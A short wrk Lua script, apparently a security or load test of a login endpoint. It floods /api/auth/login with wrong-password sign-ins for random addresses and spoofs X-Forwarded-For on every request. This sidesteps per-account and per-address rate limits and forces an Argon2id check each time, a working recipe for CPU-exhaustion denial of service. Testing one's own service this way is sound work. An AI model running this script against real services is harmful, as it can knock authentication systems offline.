-- wrk script: sign-ins with wrong passwords for unknown addresses, each from another client address
-- (the service runs with --behind-tls-proxy), so every request costs one Argon2id verification
-- instead of being turned away by the per-account or per-address limits.
local counter = 0

request = function()
  counter = counter + 1
  local n = math.random(1, 1000000000)
  local body = string.format('{"email":"flood%d@example.com","password":"wrong password %d"}', n, counter)
  local headers = {
    ["Content-Type"] = "application/json",
    ["X-Forwarded-For"] = string.format("10.%d.%d.%d", math.random(0, 255), math.random(0, 255), math.random(1, 254)),
  }
  return wrk.format("POST", "/api/auth/login", headers, body)
end
